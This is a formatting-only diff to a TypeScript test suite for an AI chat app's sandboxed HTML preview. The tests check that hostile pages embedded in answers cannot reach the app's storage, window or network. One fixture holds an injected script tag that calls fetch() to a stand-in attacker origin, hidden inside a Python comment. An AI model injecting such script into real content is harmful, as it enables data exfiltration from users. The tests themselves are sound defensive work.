@@ -41,7 +41,10 @@ async function openChat(html: string, store: Record<string, boolean> = {}): Prom
   return openConversation(conversationWith(html), store);
 }
 
-async function openConversation(conversation: Record<string, string>, store: Record<string, boolean> = {}): Promise<AppPage> {
+async function openConversation(
+  conversation: Record<string, string>,
+  store: Record<string, boolean> = {},
+): Promise<AppPage> {
   const ui = await suite.app.open({ store: { ...conversation, ...store } });
   await ui.page.getByRole('button', { name: 'AI 聊天' }).click();
   await ui.page.getByText('这是页面：').waitFor();
@@ -161,7 +164,7 @@ describe('HTML preview', () => {
     await ui.close();
   });
 
-  test('a hostile page reaches neither the app\'s storage nor its window', async () => {
+  test("a hostile page reaches neither the app's storage nor its window", async () => {
     const ui = await openChat(HOSTILE_PAGE);
     const before = JSON.stringify(await readStoredSessions(ui.page));
     const url = ui.page.url();
@@ -199,7 +202,12 @@ describe('HTML preview', () => {
     // Once it hangs, the page stops answering for good.
     const verdict = () =>
       Promise.race([
-        stuck.evaluate(() => 1).then(() => 'answered', () => 'gone'),
+        stuck
+          .evaluate(() => 1)
+          .then(
+            () => 'answered',
+            () => 'gone',
+          ),
         new Promise((done) => setTimeout(() => done('stuck'), 1500)),
       ]);
     await until(async () => (await verdict()) === 'stuck', 'the page to hang');
@@ -215,7 +223,12 @@ describe('HTML preview', () => {
 
 describe('message looks in the light appearance', () => {
   test('waiting dots, an answer cut by a reload shown finished, an error answer, the full page', async () => {
-    const msg = (id: string, role: string, content: string, flags: Partial<Record<'isError' | 'isTyping', boolean>> = {}) => ({
+    const msg = (
+      id: string,
+      role: string,
+      content: string,
+      flags: Partial<Record<'isError' | 'isTyping', boolean>> = {},
+    ) => ({
       id,
       role,
       content,
@@ -265,7 +278,6 @@ describe('message looks in the light appearance', () => {
   });
 });
 
-
 /**
  * An answer's page that tries every way out to the attacker's host at once, and offers the
  * navigations that need a click. Each violation of the page policy is listed in #log.
@@ -301,7 +313,9 @@ window.addEventListener('load',show);
 /** An answer with the attack page and a python block whose comments hold markup and a script. */
 function hostileAnswer(attacker: Attacker): Record<string, string> {
   const python = `# 演示：<div>卡片</div>\n# <script>fetch('${attacker.origin}/python')</script>\nprint("hi")`;
-  return conversationOf(`这是页面：\n\`\`\`html\n${attackPage(attacker)}\n\`\`\`\n还有脚本：\n\`\`\`python\n${python}\n\`\`\`\n完成。`);
+  return conversationOf(
+    `这是页面：\n\`\`\`html\n${attackPage(attacker)}\n\`\`\`\n还有脚本：\n\`\`\`python\n${python}\n\`\`\`\n完成。`,
+  );
 }
 
 /** Counts dialogs of every frame, and pages opened outside the app (their loads answered here). */
@@ -435,7 +449,10 @@ describe('untrusted pages', () => {
     const online = pageOf(ui);
     await online.locator('html[data-cdn="loaded"]').waitFor({ state: 'attached' });
     // Still refused: the WebSocket (only http(s) fetches are let through).
-    await until(async () => (await online.locator('#log').textContent()) === 'connect-src', 'the WebSocket to be refused');
+    await until(
+      async () => (await online.locator('#log').textContent()) === 'connect-src',
+      'the WebSocket to be refused',
+    );
     await ui.screenshot('untrusted-network-preview');
     await online.getByRole('button', { name: '顶层跳转' }).click();
     await online.getByText('顶层：blocked').waitFor();
